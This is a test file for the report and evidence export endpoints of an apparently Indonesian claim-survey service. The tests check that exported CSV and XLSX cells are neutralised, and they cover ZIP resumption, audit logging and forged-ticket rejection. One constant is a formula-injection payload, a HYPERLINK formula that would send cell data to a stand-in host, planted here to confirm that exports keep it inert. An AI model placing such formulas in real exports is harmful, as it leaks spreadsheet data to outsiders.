import { createHash } from 'node:crypto';
import { crc32 } from 'node:zlib';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import yauzl from 'yauzl';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { evidencePhoto, makeWav } from '../src/seed/files.ts';
import { createUser } from '../src/services/auth/users.ts';
import { storeOf } from '../src/storage/open.ts';
import type { TestServer } from './helpers.ts';
import { assignments, form, post, readStored, startServer } from './helpers.ts';

const REVIEWER = { email: 'peninjau@varenta.test', password: 'peninjau-password-3' };
const COORDINATOR = { email: 'koordinator@varenta.test', password: 'koordinator-password-4' };
/** A finding a spreadsheet would take for a formula if it were written as it stands. */
const FORMULA = '=HYPERLINK("http://contoh.test/?x="&A1,"klik")';

let s: TestServer;
let demo: string;
let reviewer: string;
let coordinator: string;
/** An assignment of the demo surveyor with two versions: the first returned, the second approved. */
let twice: number;

function report(overrides: Record<string, unknown> = {}) {
  return {
    is_kendala: false,
    uraian_kejadian: 'Debitur meninggal di rumah sakit.',
    interview_data: [],
    keterangan_tambahan: '',
    analisa_fakta: 'Sesuai dokumen.',
    analisa_perbankan: 'Lancar.',
    usia_saat_akad: '45 Tahun (Estimasi)',
    is_usia_eligible: true,
    is_expired_claim: false,
    rekomendasi_status: 'Layak',
    catatan_rekomendasi: 'Layak dibayar.',
    lat_survey: -6.9147,
    long_survey: 107.6098,
    supporting_photo_paths: [],
    ...overrides,
  };
}

async function fetchExport(route: string, token: string) {
  const res = await fetch(`${s.url}${route}`, { headers: { authorization: `Bearer ${token}` } });
  return { res, bytes: Buffer.from(await res.arrayBuffer()) };
}

beforeAll(async () => {
  s = await startServer();
  await createUser(s.app.db, { name: 'Rina Peninjau', ...REVIEWER, role: 'reviewer' });
  await createUser(s.app.db, { name: 'Kiki Koordinator', ...COORDINATOR, role: 'coordinator' });
  demo = await s.login();
  reviewer = await s.login(REVIEWER);
  coordinator = await s.login(COORDINATOR);
  twice = (await assignments(s, demo)).find((a) => a.result === null)!.id;
  const submit = (body: unknown) => post(s, `/api/assignments/${twice}/submit`, body, demo);
  expect((await submit(report({ base_version: null, analisa_fakta: FORMULA }))).status).toBe(200);
  const verdict = (body: unknown) => post(s, `/api/review/reports/${twice}`, body, reviewer);
  await verdict({ version: 1, state: 'needs_correction', note: '@SUM(1+1)' });
  expect((await submit(report({ base_version: 1, analisa_fakta: '-1 diperbaiki' }))).status).toBe(
    200,
  );
  await verdict({ version: 2, state: 'approved' });
});
afterAll(() => s.close());

type Row = Record<string, string>;

const csvRows = (bytes: Buffer): Row[] =>
  parse(bytes.toString('utf8'), { columns: true, bom: true }) as Row[];

async function xlsxRows(bytes: Buffer): Promise<Row[]> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(bytes as unknown as ArrayBuffer);
  const sheet = workbook.getWorksheet('Laporan')!;
  const header = (sheet.getRow(1).values as unknown[]).slice(1).map(String);
  const rows: Row[] = [];
  sheet.eachRow((row, n) => {
    if (n === 1) return;
    const values = (row.values as unknown[]).slice(1);
    rows.push(
      Object.fromEntries(
        header.map((h, i) => {
          const v = values[i];
          return [h, v instanceof Date ? v.toISOString() : v === undefined ? '' : String(v)];
        }),
      ),
    );
  });
  return rows;
}

describe('the reports as a sheet', () => {
  it.each([
    ['csv', csvRows],
    ['xlsx', xlsxRows],
  ] as const)('%s: one row per version, findings and verdicts kept inert', async (format, read) => {
    const { res, bytes } = await fetchExport(`/api/exports/reports.${format}`, reviewer);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-disposition')).toMatch(
      new RegExp(`attachment; filename="laporan-\\d{4}-\\d{2}-\\d{2}\\.${format}"`),
    );
    const rows = await read(bytes);
    const mine = rows.filter((r) => r['ID Penugasan'] === String(twice));
    expect(mine.map((r) => r['Versi'])).toEqual(['1', '2']);
    expect(mine[0]).toMatchObject({
      'Analisa Fakta': `'${FORMULA}`,
      'Status Tinjauan': 'Perlu Perbaikan',
      'Catatan Tinjauan': "'@SUM(1+1)",
      Peninjau: 'Rina Peninjau',
      Surveyor: 'Budi Santoso',
      'Catatan Rekomendasi': 'Layak dibayar.',
      'Terdapat Kendala': 'Tidak',
    });
    expect(mine[1]).toMatchObject({
      'Analisa Fakta': "'-1 diperbaiki",
      'Status Tinjauan': 'Disetujui',
      'Catatan Tinjauan': '',
    });
    expect(mine[1]!['Ditinjau (UTC)']).toMatch(/^\d{4}-\d{2}-\d{2}T/);
    // No text cell anywhere starts a formula.
    for (const row of rows)
      for (const value of Object.values(row)) expect(value).not.toMatch(/^[=+@\t\r]/);
  });

  it('follows the console filter, and is written in the audit log with who exported', async () => {
    const approved = csvRows(
      (await fetchExport('/api/exports/reports.csv?state=approved', coordinator)).bytes,
    );
    expect(approved.some((r) => r['ID Penugasan'] === String(twice))).toBe(true);
    expect(approved.every((r) => r['Status Tinjauan'] !== 'Menunggu')).toBe(true);
    const waiting = csvRows(
      (await fetchExport('/api/exports/reports.csv?state=waiting', coordinator)).bytes,
    );
    expect(waiting.some((r) => r['ID Penugasan'] === String(twice))).toBe(false);
    const none = csvRows(
      (await fetchExport(`/api/exports/reports.csv?q=${encodeURIComponent('tidak ada')}`, reviewer))
        .bytes,
    );
    expect(none).toEqual([]);

    const events = await s.app.db
      .selectFrom('audit_events')
      .select(['actor_role', 'details'])
      .where('action', '=', 'reports.exported')
      .orderBy('seq')
      .execute();
    expect(events.map((e) => [e.actor_role, JSON.parse(e.details)])).toContainEqual([
      'coordinator',
      {
        format: 'csv',
        state: 'approved',
        searched: false,
        reports: new Set(approved.map((r) => r['ID Penugasan'])).size,
      },
    ]);
  });

  it.each([
    ['a surveyor', () => demo, 403],
    ['no session', () => '', 401],
  ])('refuses %s', async (_who, token, status) => {
    for (const format of ['csv', 'xlsx']) {
      const res = await fetch(`${s.url}/api/exports/reports.${format}`, {
        headers: token() === '' ? {} : { authorization: `Bearer ${token()}` },
      });
      expect(res.status).toBe(status);
    }
  });

  it('answers a bad filter with 422', async () => {
    expect((await fetchExport('/api/exports/reports.csv?state=lain', reviewer)).res.status).toBe(
      422,
    );
  });
});

async function upload(id: number, type: string, bytes: Uint8Array, name: string): Promise<string> {
  const res = await post(
    s,
    `/api/assignments/${id}/upload`,
    form({ file_type: type, latitude: '-6.2', longitude: '106.8', file: { bytes, name } }),
    demo,
  );
  expect(res.status).toBe(200);
  return (res.body as { data: { file_path: string } }).data.file_path;
}

interface Unzipped {
  name: string;
  crc32: number;
  bytes: Buffer;
}

/** Every entry of a ZIP as a well-kept reader sees it, with its bytes. */
function unzip(zip: Buffer): Promise<Unzipped[]> {
  return new Promise((resolve, reject) => {
    yauzl.fromBuffer(zip, { lazyEntries: true, strictFileNames: true }, (error, file) => {
      if (error) return reject(error);
      const entries: Unzipped[] = [];
      file.on('entry', (entry: yauzl.Entry) => {
        file.openReadStream(entry, (err, stream) => {
          if (err) return reject(err);
          const chunks: Buffer[] = [];
          stream.on('data', (c: Buffer) => chunks.push(c));
          stream.on('end', () => {
            entries.push({
              name: entry.fileName,
              crc32: entry.crc32,
              bytes: Buffer.concat(chunks),
            });
            file.readEntry();
          });
        });
      });
      file.on('end', () => resolve(entries));
      file.on('error', reject);
      file.readEntry();
    });
  });
}

const sha256 = (bytes: Buffer) => createHash('sha256').update(bytes).digest('hex');

describe('the evidence of chosen reports as a ZIP', () => {
  let withFiles: number;
  let zipRoute: string;
  let whole: Buffer;
  let etag: string;
  const zipGet = (headers: Record<string, string> = {}, token = reviewer, route = zipRoute) =>
    fetch(`${s.url}${route}`, { headers: { authorization: `Bearer ${token}`, ...headers } });

  beforeAll(async () => {
    withFiles = (await assignments(s, demo)).filter((a) => a.result === null)[0]!.id;
    const [front, face] = [
      await upload(withFiles, 'lainnya', evidencePhoto(31), 'a.png'),
      await upload(withFiles, 'lainnya', evidencePhoto(32), 'b.png'),
    ];
    const voice = await upload(withFiles, 'audio_saksi', makeWav(2), 'saksi.wav');
    const witness = {
      nama_saksi: 'Siti',
      hubungan: 'Istri',
      isi_wawancara: 'Ya.',
      foto_path: face,
      audio_path: voice,
    };
    const submit = (body: unknown) => post(s, `/api/assignments/${withFiles}/submit`, body, demo);
    expect(
      (
        await submit(
          report({
            base_version: null,
            interview_data: [witness],
            supporting_photo_paths: [front],
          }),
        )
      ).status,
    ).toBe(200);
    const back = await upload(withFiles, 'lainnya', evidencePhoto(33), 'c.png');
    expect(
      (
        await submit(
          report({
            base_version: 1,
            interview_data: [witness],
            supporting_photo_paths: [front, back],
          }),
        )
      ).status,
    ).toBe(200);
    zipRoute = `/api/exports/evidence.zip?ids=${withFiles},${twice}`;
    const res = await zipGet({}, coordinator);
    expect(res.status).toBe(200);
    expect(res.headers.get('accept-ranges')).toBe('bytes');
    whole = Buffer.from(await res.arrayBuffer());
    expect(res.headers.get('content-length')).toBe(String(whole.length));
    etag = res.headers.get('etag')!;
  });

  it('holds a folder per claim and version with every file, and a manifest whose hashes match the stored files', async () => {
    const entries = await unzip(whole);
    expect(entries[0]!.name).toBe('manifest.json');
    const manifest = JSON.parse(entries[0]!.bytes.toString('utf8')) as {
      reports: number[];
      files: {
        path: string;
        size: number;
        sha256: string;
        assignment_id: number;
        version: number;
      }[];
    };
    expect(manifest.reports).toEqual([withFiles, twice].sort((a, b) => a - b));
    const mine = manifest.files.filter((f) => f.assignment_id === withFiles);
    expect(mine.map((f) => f.path.replace(/^[^/]+\//, ''))).toEqual([
      'versi-1/saksi-1-foto.png',
      'versi-1/saksi-1-rekaman.wav',
      'versi-1/foto-1.png',
      'versi-2/saksi-1-foto.png',
      'versi-2/saksi-1-rekaman.wav',
      'versi-2/foto-1.png',
      'versi-2/foto-2.png',
    ]);
    const uploads = await s.app.db
      .selectFrom('uploads')
      .select(['file_path', 'sha256'])
      .where('assignment_id', '=', withFiles)
      .execute();
    const storedBySha = new Map(uploads.map((u) => [u.sha256, u.file_path]));
    expect(entries.slice(1).map((e) => e.name)).toEqual(manifest.files.map((f) => f.path));
    for (const [i, file] of manifest.files.entries()) {
      const entry = entries[i + 1]!;
      expect(entry.crc32).toBe(crc32(entry.bytes));
      expect(entry.bytes.length).toBe(file.size);
      expect(sha256(entry.bytes)).toBe(file.sha256);
      if (file.assignment_id === withFiles)
        expect(sha256(await readStored(s, storedBySha.get(file.sha256)!))).toBe(file.sha256);
    }
    expect(entries[0]!.crc32).toBe(crc32(entries[0]!.bytes));
  });

  it.each([
    ['from the start', () => 0],
    ['inside the manifest', () => 40],
    ['inside a file', () => Math.floor(whole.length / 2)],
    ['inside the central directory', () => whole.length - 200],
    ['at the last byte', () => whole.length - 1],
  ])('resumes %s with the same bytes, with or without the kept checksums', async (_at, from) => {
    const start = from();
    for (const kept of [true, false]) {
      if (!kept) {
        const store = storeOf(s.config);
        for (const f of await store.list('checksums')) await store.remove(f.path);
      }
      const res = await zipGet({ range: `bytes=${start}-`, 'if-range': etag });
      expect(res.status).toBe(206);
      expect(res.headers.get('content-range')).toBe(
        `bytes ${start}-${whole.length - 1}/${whole.length}`,
      );
      const rest = Buffer.from(await res.arrayBuffer());
      expect(Buffer.concat([whole.subarray(0, start), rest]).equals(whole)).toBe(true);
    }
    const middle = await zipGet({ range: `bytes=${start}-${start}` });
    expect(Buffer.from(await middle.arrayBuffer())).toEqual(whole.subarray(start, start + 1));
  });

  it('answers the whole archive for another version, 416 past its end, and records only downloads from the start', async () => {
    const before = await s.app.db
      .selectFrom('audit_events')
      .select('seq')
      .where('action', '=', 'evidence.exported')
      .execute();
    const other = await zipGet({ range: 'bytes=100-', 'if-range': '"lain"' });
    expect(other.status).toBe(200);
    expect(Buffer.from(await other.arrayBuffer()).equals(whole)).toBe(true);
    const head = await fetch(`${s.url}${zipRoute}`, {
      method: 'HEAD',
      headers: { authorization: `Bearer ${reviewer}` },
    });
    expect([head.status, head.headers.get('content-length'), head.headers.get('etag')]).toEqual([
      200,
      String(whole.length),
      etag,
    ]);
    const past = await zipGet({ range: `bytes=${whole.length}-` });
    expect(past.status).toBe(416);
    expect(past.headers.get('content-range')).toBe(`bytes */${whole.length}`);
    await (await zipGet({ range: 'bytes=100-' })).arrayBuffer();
    const events = await s.app.db
      .selectFrom('audit_events')
      .select(['actor_role', 'details'])
      .where('action', '=', 'evidence.exported')
      .orderBy('seq')
      .execute();
    expect(events.length - before.length).toBe(1);
    expect(JSON.parse(events.at(-1)!.details)).toMatchObject({
      assignment_ids: [withFiles, twice].sort((a, b) => a - b),
      bytes: whole.length,
    });
  });

  it('downloads by a link without a header while the session it was asked in lasts', async () => {
    const session = await s.login(COORDINATOR);
    const asked = await post(s, '/api/exports/evidence/link', { ids: [twice, withFiles] }, session);
    expect(asked.status).toBe(200);
    const { url } = (asked.body as { data: { url: string } }).data;
    const res = await fetch(`${s.url}${url}`);
    expect(res.status).toBe(200);
    expect(Buffer.from(await res.arrayBuffer()).equals(whole)).toBe(true);
    const resumed = await fetch(`${s.url}${url}`, { headers: { range: 'bytes=1000-' } });
    expect(resumed.status).toBe(206);
    expect(Buffer.from(await resumed.arrayBuffer()).equals(whole.subarray(1000))).toBe(true);

    const ticket = new URL(url, s.url).searchParams.get('ticket')!;
    const [payload, signature] = ticket.split('.') as [string, string];
    const claims = JSON.parse(Buffer.from(payload, 'base64url').toString());
    const forged = Buffer.from(JSON.stringify({ ...claims, x: 'evidence.zip?ids=1' })).toString(
      'base64url',
    );
    for (const refused of [
      `/api/exports/evidence.zip?ids=${withFiles}&ticket=${ticket}`,
      `/api/exports/evidence.zip?ids=1&ticket=${forged}.${signature}`,
      `/api/exports/evidence.zip?ids=${withFiles},${twice}&ticket=${payload}.${signature.slice(2)}`,
    ])
      expect((await fetch(`${s.url}${refused}`)).status).toBe(401);
    // Without ids: the reports the console's filter matches, in the same archive.
    const byFilter = await post(s, '/api/exports/evidence/link', { q: 'tidak ada' }, session);
    expect([byFilter.status, (byFilter.body as { message: string }).message]).toEqual([
      422,
      'Tidak ada laporan untuk diunduh buktinya.',
    ]);
    const debtor = (await assignments(s, demo)).find((a) => a.id === withFiles)!.claim
      .nama_debitur as string;
    const matched = await post(s, '/api/exports/evidence/link', { q: debtor }, session);
    const matchedUrl = (matched.body as { data: { url: string } }).data.url;
    expect(matchedUrl).toMatch(new RegExp(`^/api/exports/evidence\\.zip\\?ids=${withFiles}&`));
    expect((await post(s, '/api/logout', {}, session)).status).toBe(204);
    expect((await fetch(`${s.url}${url}`)).status).toBe(401);
    expect((await post(s, '/api/exports/evidence/link', { ids: [twice] }, demo)).status).toBe(403);
  });

  it.each([
    ['a surveyor', () => zipGet({}, demo), 403],
    [
      'an unknown report',
      () => zipGet({}, reviewer, `/api/exports/evidence.zip?ids=${withFiles},999999`),
      404,
    ],
    ['a bad list', () => zipGet({}, reviewer, '/api/exports/evidence.zip?ids=1,,2'), 422],
    ['no list', () => zipGet({}, reviewer, '/api/exports/evidence.zip'), 422],
  ])('refuses %s', async (_case, send, status) => {
    expect((await send()).status).toBe(status);
  });
});
